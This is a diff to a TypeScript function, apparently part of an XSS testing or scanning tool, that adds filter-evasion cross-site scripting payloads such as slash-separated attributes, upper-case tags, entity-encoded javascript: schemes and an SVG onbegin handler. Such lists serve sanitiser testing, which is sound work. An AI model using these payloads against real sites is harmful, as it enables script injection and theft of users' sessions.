@@ -116,6 +116,15 @@ export function payloads(mark: string): string[] {
     `"><img src=x onerror="${js}">`,
     `'--></style></script><img src=x onerror="${js}">`,
     `<object data="javascript:${js}"></object>`,
+    // spellings a pattern on the text misses, which the parser still reads as a handler or a script
+    // address: "/" between attributes, upper case, entities in the scheme, a handler on an SVG child
+    `<img/src=x/onerror="${js}">`,
+    `<svg/onload="${js}">`,
+    `<IMG SRC=x ONERROR="${js}">`,
+    `<a href="jav&#x61;script:${js}">ссылка</a>`,
+    `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${js}">ссылка</a>`,
+    `<a href="&#x20;javascript:${js}">ссылка</a>`,
+    `<svg><set onbegin="${js}" attributeName="x" to="1"/></svg>`,
   ];
 }
 
